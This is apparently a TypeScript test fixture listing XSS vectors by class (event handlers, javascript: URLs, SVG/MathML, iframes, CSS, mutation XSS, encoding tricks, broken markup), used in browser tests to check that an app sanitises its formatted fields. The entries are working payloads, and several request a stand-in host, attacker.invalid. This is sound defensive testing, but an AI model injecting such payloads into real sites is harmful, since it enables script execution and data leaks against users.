// Hostile markup, one class of the well-known public kinds per entry. Each vector
// that got to run would set window.__xss, open a dialog, or ask another host
// (attacker.invalid) for something; the browser tests send every formatted field
// of the app through these. A new formatted field joins the tests that use it.

const MARK = 'window.__xss=1'
/**
 * The .invalid ending is reserved and resolves to no real host, so a vector that gets through
 * fetches nothing. The attempt is enough: the tests listen for the page's requests, whether or not
 * they succeed.
 */
const OUT = 'http://attacker.invalid/x'

/**
 * The browser tests make one case of each entry, with the key in the test's name and the vectors
 * joined into one text. A new key therefore adds a case to each of those tests, and a new string
 * joins its kind's text. Because of the joining, an unfinished tag can take in the start of the
 * vector after it, so order matters among the broken ones. Vectors inside a frame write to parent,
 * as in parent.window.__xss=1, since the tests read the mark from the top page. Those calling
 * alert or msgbox set no mark and would show as a dialog.
 */
export const xssCorpus: Readonly<Record<string, readonly string[]>> = {
  'script and event attributes': [
    `<script>${MARK}</script>`,
    `<img src=x onerror="${MARK}">`,
    `<svg onload="${MARK}"></svg>`,
    `<body onload="${MARK}">`,
    `<div onmouseover="${MARK}" style="position:fixed;inset:0">x</div>`,
    `<details open ontoggle="${MARK}">`,
    `<input autofocus onfocus="${MARK}">`,
    `<video><source onerror="${MARK}"></video>`,
  ],
  'javascript: and data: addresses': [
    `<a href="javascript:${MARK}">link</a>`,
    `<a href="JaVaScRiPt&colon;${MARK}">link</a>`,
    `<a href="java&#x09;script:${MARK}">link</a>`,
    `<a href="data:text/html,<script>${MARK}</script>">link</a>`,
    `<img src="javascript:${MARK}">`,
    `<form action="javascript:${MARK}"><button>go</button></form>`,
    `<a href="vbscript:msgbox(1)">vb</a>`,
  ],
  'SVG and MathML': [
    `<svg><script>${MARK}</script></svg>`,
    `<svg><a xlink:href="javascript:${MARK}"><text y="20">x</text></a></svg>`,
    `<svg><animate onbegin="${MARK}" attributeName="x" dur="1s"/></svg>`,
    `<math><mtext><table><mglyph><style><img src=x onerror="${MARK}">`,
    `<svg><foreignObject><img src=x onerror="${MARK}"></foreignObject></svg>`,
  ],
  'srcdoc and frames': [
    `<iframe srcdoc="<script>parent.${MARK}</script>"></iframe>`,
    `<iframe src="javascript:parent.${MARK}"></iframe>`,
    `<object data="data:text/html,<script>${MARK}</script>"></object>`,
    `<embed src="${OUT}">`,
  ],
  'style tricks': [
    `<div style="background:url(${OUT})">bg</div>`,
    `<style>@import url(${OUT});</style>`,
    `<style>body{background:url(${OUT})}</style>`,
    `<div style="width:expression(alert(1))">ie</div>`,
    `<link rel="stylesheet" href="${OUT}">`,
  ],
  'mutation XSS': [
    `<noscript><p title="</noscript><img src=x onerror=${MARK}>">`,
    `<svg></p><style><a id="</style><img src=1 onerror=${MARK}>">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${MARK}>`,
    `<textarea><img src=x onerror=${MARK}></textarea>`,
    `<template><img src=x onerror=${MARK}></template>`,
  ],
  'entity and encoding tricks': [
    `&lt;img src=x onerror=${MARK}&gt;`,
    `<img src=x onerror="&#119;indow.__xss=1">`,
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${MARK}">e</a>`,
    `%3Cscript%3E${MARK}%3C/script%3E`,
    `\u003cimg src=x onerror=${MARK}\u003e`,
  ],
  'broken markup': [
    `<img src=x onerror=${MARK}//`,
    `<<script>${MARK};//<</script>`,
    `<scr<script>ipt>${MARK}</scr</script>ipt>`,
    `<a href="javascript:${MARK}"`,
    `"><img src=x onerror=${MARK}>`,
    `<base href="${OUT}/"><img src="y.png">`,
    `<meta http-equiv="refresh" content="0;url=javascript:${MARK}">`,
  ],
}
